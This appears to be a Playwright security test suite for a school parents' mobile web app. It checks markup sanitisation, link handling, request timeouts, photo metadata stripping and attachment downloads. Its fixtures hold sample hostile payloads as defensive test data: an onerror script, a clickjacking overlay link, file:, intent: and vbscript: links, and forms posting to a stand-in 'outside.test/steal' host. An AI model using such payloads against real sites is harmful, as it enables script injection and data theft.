import type { Page } from '@playwright/test';

import {
  CAMERA_SECRETS,
  GPS_LATITUDE_BYTES,
  holds,
  withCameraMetadata,
} from '../src/core/testing/picture-fixtures';
import { PARENT, chooseFirstPupil, openApp, openScreen, received, toast } from './app';
import { SERVICE_ORIGIN, expect, test } from './fixtures';

/** Hosts a hostile page or link might send the app to; they answer with a plain page. */
const OUTSIDE = 'https://outside.test';

/** A homework whose description carries what a hostile school service might send. */
const HOSTILE_HOMEWORK = {
  id: 777,
  title: 'Read the story',
  created_at: '2024-06-12 09:20:00',
  submission_date: '2999-12-31',
  youtube_video_link: '',
  attachment_link: '',
  student_reply: '',
  reply_attachment: [],
  review: '',
  rating: 0,
  description:
    `<p>Read <a href="${OUTSIDE}/story" target="_top" id="story">the story</a>.</p>` +
    '<p><a href="#/change-password" class="screen">change your password</a></p>' +
    `<p><a class="ion-page" style="position:fixed;inset:0;z-index:99999" href="${OUTSIDE}/cover">.</a></p>` +
    '<p><a href="intent://scan/#Intent;scheme=zxing;end" class="intent">scan</a> ' +
    '<a href="file:///data/data/school.tinkerfields.parents/" class="file">files</a> ' +
    '<a href="content://media/external/1" class="content">media</a> ' +
    '<a href="data:text/html,&lt;b&gt;x&lt;/b&gt;" class="data">data</a> ' +
    '<a href="sms:+911234567890" class="sms">sms</a> ' +
    '<a href="vbscript:msgbox(1)" class="vb">vb</a></p>' +
    `<form action="${OUTSIDE}/steal"><input name="p"><button>Send</button></form>` +
    '<img src="x" onerror="window.ran = true">',
};

async function signedIn(page: Page): Promise<void> {
  await openApp(page);
  await chooseFirstPupil(page);
  await expect(page.locator('app-home')).toBeVisible();
}

/** Opens the homework detail of the hostile record, from the homework list. */
async function hostileDetail(page: Page, service: Parameters<Parameters<typeof test>[2]>[0]['service']) {
  service.script('GET', 'homework', {
    body: { status_code: 200, data: [HOSTILE_HOMEWORK] },
    times: Infinity,
  });
  await signedIn(page);
  await openScreen(page, 'diary-list');
  await page.locator('app-diary-list button.homework', { hasText: 'Read the story' }).click();
  const detail = page.locator('app-homework-detail');
  await expect(detail.locator('.title')).toHaveText('Read the story');
  return detail;
}

test.describe('server markup', () => {
  test('keeps no class, target, form or address but web ones, and nothing covers "Reply"', async ({
    page,
    service,
    problems,
  }) => {
    const detail = await hostileDetail(page, service);
    const body = detail.locator('.description');
    await expect(body.locator('a')).toHaveCount(9);
    const anchors = await body
      .locator('a')
      .evaluateAll((links) => links.map((a) => [a.textContent, a.getAttributeNames().sort().join(' ')]));
    expect(anchors).toEqual([
      ['the story', 'data-rich-link href'],
      ['change your password', 'data-rich-link'],
      ['.', 'data-rich-link href'],
      ...['scan', 'files', 'media', 'data', 'sms', 'vb'].map((name) => [name, 'data-rich-link']),
    ]);
    await expect(body.locator('form, input, button, [onerror]')).toHaveCount(0);
    // "Reply" is what a tap at its middle reaches.
    const reply = detail.locator('button.reply');
    await expect(reply).toBeVisible();
    await reply.scrollIntoViewIfNeeded();
    // Polled while the screen's opening animation settles; a layer over it would stay.
    await expect
      .poll(async () => {
        const box = await reply.boundingBox();
        if (!box) return '';
        return page.evaluate(
          ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.className ?? '',
          [box.x + box.width / 2, box.y + box.height / 2],
        );
      })
      .toContain('reply');
    await reply.click();
    await expect(page.locator('app-homework-reply')).toBeVisible();
    expect(await page.evaluate(() => (window as { ran?: boolean }).ran)).toBeUndefined();
    expect(problems.errors).toEqual([]);
  });

  test('a web link opens outside the app; a screen address or another scheme opens nothing', async ({
    page,
    service,
  }) => {
    await page
      .context()
      .route(`${OUTSIDE}/**`, (route) =>
        route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' }),
      );
    const detail = await hostileDetail(page, service);
    await expect(page).toHaveURL(/#\/homework-detail$/);
    const address = page.url();
    const popups: string[] = [];
    page.context().on('page', (popup) => popups.push(popup.url()));

    const outside = page.context().waitForEvent('page');
    await detail.locator('.description a', { hasText: 'the story' }).click();
    expect((await outside).url()).toBe(`${OUTSIDE}/story`);
    for (const name of ['change your password', 'scan', 'files', 'media', 'data', 'sms', 'vb']) {
      await detail.locator('.description a', { hasText: name }).click();
    }
    await page.waitForTimeout(300);
    expect(popups).toEqual([`${OUTSIDE}/story`]);
    // The app stayed where it was, on the same screen.
    expect(page.url()).toBe(address);
    await expect(detail).toBeVisible();
    await expect(page.locator('app-change-password')).toHaveCount(0);
  });
});

test.describe('outside scripts', () => {
  test('a start, a sign-in and the home ask nothing of the map or payment hosts', async ({ page }) => {
    const addresses: string[] = [];
    page.on('request', (request) => addresses.push(request.url()));
    await signedIn(page);
    await page.waitForLoadState('networkidle');
    expect(addresses.filter((url) => /\/stub\/|maps\.googleapis|gstatic|razorpay/.test(url))).toEqual([]);
    expect(
      await page.evaluate(() => [...document.scripts].filter((script) => script.type !== 'module').length),
    ).toBe(0);
  });
});

test.describe('requests that never answer', () => {
  test('a hung sign-in gives up after 30 s and the screen is usable again', async ({ page, service }) => {
    await page.clock.install();
    service.script('POST', 'parentlogin', { delayMs: 120_000, body: { status_code: 200, data: [] } });
    await openApp(page);
    await page.getByText('Login', { exact: true }).click();
    await page.locator('app-login input.native-input').first().fill(PARENT.email);
    await page.locator('app-login input[type=password]').fill(PARENT.password);
    await page.locator('ion-button.login').click();
    const overlay = page.locator('ion-loading');
    await expect(overlay).toBeVisible();
    await expect.poll(() => received(service, 'parentlogin', 'POST').length).toBe(1);
    await page.clock.runFor(29_000);
    await expect(overlay).toBeVisible();
    await page.clock.runFor(1_500);
    await expect(overlay).toHaveCount(0);
    // No answer says nothing about the credentials: only that the school cannot be reached.
    await expect(toast(page, 'Unable to reach the school. Please check your connection.')).toBeVisible();
    expect(await toast(page, 'Invalid User Credendial.').count()).toBe(0);
    await expect(page.locator('ion-button.login')).toBeVisible();
  });
});

test.describe('pictures', () => {
  test('a camera picture with its place and device is uploaded without them, still a picture', async ({
    page,
    service,
  }) => {
    await signedIn(page);
    // A real JPEG, as this browser encodes one, then given a camera's metadata.
    const encoded = await page.evaluate(() => {
      const canvas = document.createElement('canvas');
      canvas.width = 24;
      canvas.height = 16;
      const context = canvas.getContext('2d')!;
      context.fillStyle = '#36c';
      context.fillRect(0, 0, 24, 16);
      return canvas.toDataURL('image/jpeg', 0.9);
    });
    const picture = Buffer.from(
      withCameraMetadata(new Uint8Array(Buffer.from(encoded.split(',')[1], 'base64'))),
    );
    expect(holds(picture, GPS_LATITUDE_BYTES)).toBe(true);

    await openScreen(page, 'diary-list');
    await page.locator('app-diary-list button.homework', { hasText: 'Colour the fruits' }).click();
    await page.locator('app-homework-detail button.reply').click();
    const reply = page.locator('app-homework-reply');
    const chooser = page.waitForEvent('filechooser');
    await reply.locator('button.camera').click();
    await (await chooser).setFiles({ name: 'garden.jpg', mimeType: 'image/jpeg', buffer: picture });
    await expect(reply.locator('.thumbnail')).toHaveCount(1);
    await reply.locator('button.send').click();
    await expect(toast(page, 'Reply sent successfully')).toBeVisible();

    const [upload] = received(service, 'uploadbase64', 'POST');
    const sent = (upload?.body as { name: string; value?: string }[])[0]?.value ?? '';
    expect(sent.startsWith('data:image/jpeg;base64,')).toBe(true);
    const bytes = new Uint8Array(Buffer.from(sent.slice(sent.indexOf(',') + 1), 'base64'));
    expect(holds(bytes, GPS_LATITUDE_BYTES)).toBe(false);
    for (const secret of CAMERA_SECRETS) expect(holds(bytes, secret)).toBe(false);
    const size = await page.evaluate(async (address) => {
      const image = new Image();
      image.src = address;
      await image.decode();
      return [image.naturalWidth, image.naturalHeight];
    }, sent);
    // Orientation 6 (a quarter turn) is kept: the picture still shows upright.
    expect(size).toEqual([16, 24]);
  });
});

test.describe('attachments', () => {
  test('a file of a type the app does not know is saved, never opened as a page of the app', async ({
    page,
    service,
  }) => {
    const notes = `${SERVICE_ORIGIN}/files/notes.html`;
    await page.route(notes, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html',
        body: `<form action="${OUTSIDE}/steal" method="post"><input name="x"></form><script>alert(1)</script>`,
      }),
    );
    service.script('GET', 'homework', {
      body: {
        status_code: 200,
        data: [
          {
            ...HOSTILE_HOMEWORK,
            description: '<p>Done</p>',
            student_reply: 'Here are my notes',
            reply_attachment: [{ attachment: notes, homework_id: 777 }],
          },
        ],
      },
      times: Infinity,
    });
    await signedIn(page);
    await openScreen(page, 'diary-list');
    await page.locator('app-diary-list button.homework', { hasText: 'Read the story' }).click();
    const detail = page.locator('app-homework-detail');
    await detail.locator('.submitted button.file', { hasText: 'notes.html' }).click();
    const view = detail.locator('.submitted button.view', { hasText: 'View notes.html' });
    await expect(view).toBeVisible();
    const popups: string[] = [];
    page.context().on('page', (popup) => popups.push(popup.url()));
    const download = page.waitForEvent('download');
    await view.click();
    expect((await download).suggestedFilename()).toMatch(/^notes-[0-9a-z]{10}\.html$/);
    await page.waitForTimeout(300);
    expect(popups).toEqual([]);
  });

  test('the one-time code field asks the keyboard for a code, on a numeric keypad', async ({ page }) => {
    await openApp(page);
    await page.getByText('Login', { exact: true }).click();
    await page.locator('ion-button.otp').click();
    await page.locator('app-login-otp input').first().fill(PARENT.phone);
    await page.locator('app-login-otp ion-button').filter({ hasText: 'Submit' }).click();
    const field = page.locator('app-login-otp ion-input.otp input');
    await expect(field).toBeVisible();
    await expect(field).toHaveAttribute('autocomplete', 'one-time-code');
    await expect(field).toHaveAttribute('inputmode', 'numeric');
  });
});
